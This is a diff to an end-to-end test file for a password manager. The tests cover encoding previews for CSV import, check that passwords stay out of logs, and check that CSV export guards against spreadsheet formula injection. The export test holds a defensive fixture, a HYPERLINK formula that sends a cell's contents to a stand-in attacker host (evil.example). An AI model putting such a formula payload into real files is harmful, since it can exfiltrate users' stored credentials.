@@ -28,6 +28,7 @@ import {
   unlock,
   visible,
   waitClosed,
+  waitForTexts,
   writeDocument,
 } from './main-screen.mjs';
 
@@ -162,7 +163,9 @@ test('a file a Chinese spreadsheet program saved in GB18030 is imported, and one
   const app = await start(home);
   await createVault(app);
 
-  assert.match(await importFile(app, chinese, 1), /编码：GB18030/);
+  const preview = await importFile(app, chinese, 1, '按此编码导入');
+  assert.match(preview, /编码：GB18030/);
+  assert.match(preview, /平台：网站.*账户：张三.*密码：密码1/s);
   const [entry] = (await openDocument(app)).entries;
   assert.deepEqual([entry.title, entry.username, entry.password], ['网站', '张三', '密码1']);
 
@@ -170,6 +173,36 @@ test('a file a Chinese spreadsheet program saved in GB18030 is imported, and one
   await app.session.cmd('POST', `/element/${Object.values(input)[0]}/value`, { text: large });
   await toast(app.session, '文件过大（超过 32 MiB），无法导入');
   assert.equal((await openDocument(app)).entries.length, 1);
+  fs.rmSync(dir, { recursive: true, force: true });
+});
+
+test('a Latin-1 file is shown as it would be imported, in either encoding, and is imported only once one is confirmed', async () => {
+  const home = newHome();
+  const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'lockwren-import-'));
+  const latin1 = path.join(dir, 'latin1.csv');
+  fs.writeFileSync(latin1, Buffer.from('name,url,username,password,note\r\nMail,https://mail.example,müller,Pässwort1,Straße\r\n', 'latin1'));
+  const app = await start(home);
+  await createVault(app);
+
+  const input = await app.session.execute('return document.querySelector("input.import-file")');
+  await app.session.cmd('POST', `/element/${Object.values(input)[0]}/value`, { text: latin1 });
+  await visible(app.session, '.import-dialog .import-encoding', '编码：Windows-1252 (Latin-1)');
+  const samples = () => texts(app.session, '.import-dialog .import-samples li');
+  assert.deepEqual(await samples(), ['账户：müller', '密码：Pässwort1', '备注：Straße']);
+  assert.deepEqual(await texts(app.session, '.import-dialog .el-dialog__footer .el-button'), ['取消', '按此编码导入']);
+
+  // The other reading is one click away, and what is confirmed is what is shown.
+  await (await visible(app.session, '.import-encoding-choice .el-radio', 'GB18030（简体中文）')).click();
+  await waitForTexts(app.session, '.import-dialog .import-samples li', ['账户：m黮ler', '密码：P鋝swort1', '备注：Stra遝']);
+  await (await visible(app.session, '.import-encoding-choice .el-radio', 'Windows-1252（Latin-1，西欧文字）')).click();
+  await waitForTexts(app.session, '.import-dialog .import-samples li', ['账户：müller', '密码：Pässwort1', '备注：Straße']);
+  assert.equal((await openDocument(app)).entries.length, 0, 'nothing imported before the confirmation');
+
+  await dialogButton(app.session, '.import-dialog', '按此编码导入');
+  await toast(app.session, '已导入 1 条密码');
+  const [entry] = (await openDocument(app)).entries;
+  assert.deepEqual([entry.username, entry.password, entry.notes], ['müller', 'Pässwort1', 'Straße']);
+  for (const text of [app.log(), app.stdout(), app.stderr()]) assert.ok(!text.includes('Pässwort1') && !text.includes('P鋝swort1'));
   fs.rmSync(dir, { recursive: true, force: true });
 });
 
@@ -223,6 +256,43 @@ test('an export imported into a fresh vault gives the same entries; the files ar
   const imported = await openDocument(fresh);
   assert.deepEqual(imported.entries.map(fields), SOURCE.entries.map(fields));
   assert.deepEqual(imported.passwordGroups, ['工作']);
+});
+
+test('the export puts a quote before cells a spreadsheet would run, unless 防止表格软件执行公式 is turned off', async () => {
+  const home = newHome();
+  let app = await start(home);
+  await createVault(app);
+  const risky = '=HYPERLINK("http://evil.example/?"&D2,"点我")';
+  await writeDocument(app, {
+    entries: [entryRecord('e1', '@Shop', '-me', { password: risky })],
+    servers: [],
+    passwordGroups: [],
+    serverGroups: [],
+  });
+  app = await restart(app);
+  await unlock(app);
+  const dir = downloadDir(home);
+  const guardChecked = () => app.session.execute('return document.querySelector(".el-message-box .export-formula-guard input").checked');
+
+  const exportOnce = async (untick) => {
+    await menu(app.session, '导出…');
+    await visible(app.session, '.el-message-box .export-formula-guard', '防止表格软件执行公式');
+    assert.equal(await guardChecked(), true, 'on by default');
+    if (untick) {
+      await (await visible(app.session, '.el-message-box .export-formula-guard')).click();
+      await waitFor(async () => (await guardChecked()) === false, 'the option turned off');
+    }
+    await (await visible(app.session, '.el-message-box__btns .el-button', '确定')).click();
+    await toast(app.session, '导出完成');
+    await waitClosed(app.session, '.el-message-box');
+    const [name] = fs.readdirSync(dir);
+    const text = fs.readFileSync(path.join(dir, name), 'utf8');
+    fs.rmSync(path.join(dir, name));
+    return text.split('\r\n')[1];
+  };
+
+  assert.equal(await exportOnce(false), `"Root","'@Shop","'-me","'=HYPERLINK(""http://evil.example/?""&D2,""点我"")","","",""`);
+  assert.equal(await exportOnce(true), `"Root","@Shop","-me","=HYPERLINK(""http://evil.example/?""&D2,""点我"")","","",""`);
 });
 
 test('an export into a directory that takes no writes says why and leaves nothing behind', async (t) => {
